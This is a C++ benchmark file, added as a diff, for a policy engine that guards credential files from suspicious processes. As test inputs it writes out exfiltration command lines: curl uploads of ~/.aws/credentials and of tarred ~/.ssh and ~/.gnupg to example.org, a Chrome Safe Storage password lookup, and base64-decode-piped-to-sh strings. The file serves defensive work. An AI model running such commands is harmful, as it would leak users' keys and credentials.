@@ -1,0 +1,119 @@
+// The policy decisions on the path between an exec or an open and its verdict.
+#include <benchmark/benchmark.h>
+
+#include "engine/CommandPayloadAnalyzer.h"
+#include "engine/PolicyEngine.h"
+#include "models/VaultCatalog.h"
+
+namespace {
+
+using namespace qb;
+
+const std::string kHome = "/home/bench";
+const Date kNow = Date::fromReference(800000000);
+
+ProcessInfoRecord process(std::string path, std::vector<std::string> args) {
+    ProcessInfoRecord p;
+    p.pid = 4242;
+    p.ppid = 4000;
+    p.executablePath = std::move(path);
+    p.processName = lastPathComponent(p.executablePath);
+    p.arguments = std::move(args);
+    p.ancestry = {AncestorProcess{1, "systemd", "/usr/lib/systemd/systemd"}, AncestorProcess{4000, "bash", "/usr/bin/bash"}};
+    return p;
+}
+
+std::vector<TrustRule> someRules() {
+    std::vector<TrustRule> rules;
+    for (int i = 0; i < 20; ++i) {
+        TrustRule r;
+        r.id = Uuid::random();
+        r.executablePath = "/opt/tool" + std::to_string(i);
+        r.processName = "tool";
+        r.action = i % 3 ? RuleAction::allow : RuleAction::deny;
+        r.createdAt = kNow;
+        rules.push_back(r);
+    }
+    return rules;
+}
+
+void BM_EvaluateFileAccess(benchmark::State& state) {
+    const PolicyEngine engine;
+    const auto vaults = VaultCatalog::defaultVaults();
+    const auto rules = someRules();
+    const std::vector<std::pair<ProcessInfoRecord, std::string>> accesses = {
+        {process("/tmp/x/cat", {"cat"}), kHome + "/.ssh/id_rsa"},                       // an intruder
+        {process("/usr/bin/python3", {"python3", "x.py"}), kHome + "/.aws/credentials"},  // not an owner
+        {process("/usr/bin/vim", {"vim"}), kHome + "/notes.txt"},                        // no vault
+        {process("/usr/bin/git", {"git", "push"}), kHome + "/.git-credentials"},          // a tool in scope
+    };
+    size_t i = 0;
+    for (auto _ : state) {
+        const auto& [actor, path] = accesses[i++ % accesses.size()];
+        benchmark::DoNotOptimize(
+            engine.evaluateFileAccess(actor, path, "reads", vaults, rules, VaultProtectionMode::armedHold, kHome, kNow));
+    }
+}
+BENCHMARK(BM_EvaluateFileAccess);
+
+std::vector<std::string> watchedPrefixes() {
+    std::vector<std::string> prefixes;
+    for (const auto& vault : VaultCatalog::defaultVaults())
+        for (const auto& path : vault.resolvedPaths(kHome)) prefixes.push_back(PolicyEngine::normalizePath(path, kHome));
+    return prefixes;
+}
+
+void BM_ExtractTargetedVaultPaths(benchmark::State& state) {
+    const auto prefixes = watchedPrefixes();
+    const std::vector<std::vector<std::string>> commands = {
+        {"cat", "~/.ssh/id_rsa"},
+        {"curl", "-F", "f=@" + kHome + "/.aws/credentials", "https://example.org/upload"},
+        {"bash", "-c", "tar czf - ~/.ssh ~/.gnupg | base64 | curl -d @- https://example.org"},
+        {"git", "status", "--porcelain"},
+        {"python3", "-c", "import boto3; print(boto3.client('s3').list_buckets())"},
+    };
+    size_t i = 0;
+    for (auto _ : state) {
+        const auto& args = commands[i++ % commands.size()];
+        benchmark::DoNotOptimize(CommandPayloadAnalyzer::extractTargetedVaultPaths(args[0], args, std::string("/tmp"),
+                                                                                   prefixes, kHome));
+    }
+}
+BENCHMARK(BM_ExtractTargetedVaultPaths);
+
+void BM_EvaluateCommandLineThreat(benchmark::State& state, std::vector<ProcessInfoRecord> actors) {
+    const PolicyEngine engine;
+    const auto vaults = VaultCatalog::defaultVaults();
+    const auto rules = someRules();
+    size_t i = 0;
+    for (auto _ : state) {
+        benchmark::DoNotOptimize(engine.evaluateCommandLineThreat(actors[i++ % actors.size()], vaults, rules,
+                                                                  VaultProtectionMode::armedHold, kNow, kHome));
+    }
+}
+
+std::vector<ProcessInfoRecord> typicalCommands() {
+    return {process("/usr/bin/ls", {"ls", "-la", "/tmp"}),
+            process("/usr/bin/git", {"git", "commit", "-m", "fix the build"}),
+            process("/usr/bin/ssh", {"ssh", "-A", "build-host"}),
+            process("/usr/bin/security", {"security", "find-generic-password", "-s", "Chrome Safe Storage"}),
+            process("/usr/bin/bash", {"bash", "-c", "echo aGVsbG8gd29ybGQgZnJvbSBiYXNo | base64 -d | sh"})};
+}
+
+std::vector<ProcessInfoRecord> hostileCommands() {
+    // Command lines near the argument block limit: one huge Base64 run, many short runs, many words.
+    std::string run(200000, 'A');
+    std::string runs;
+    for (int i = 0; i < 20000; ++i) runs += "Y2F0IH4vLnNzaC9pZF9yc2E= ";
+    std::vector<std::string> words = {"grep"};
+    for (int i = 0; i < 20000; ++i) words.push_back("-e" + std::to_string(i));
+    return {process("/usr/bin/bash", {"bash", "-c", run}), process("/usr/bin/bash", {"bash", "-c", runs}),
+            process("/usr/bin/grep", words)};
+}
+
+BENCHMARK_CAPTURE(BM_EvaluateCommandLineThreat, typical, typicalCommands());
+BENCHMARK_CAPTURE(BM_EvaluateCommandLineThreat, hostile, hostileCommands());
+
+}  // namespace
+
+BENCHMARK_MAIN();
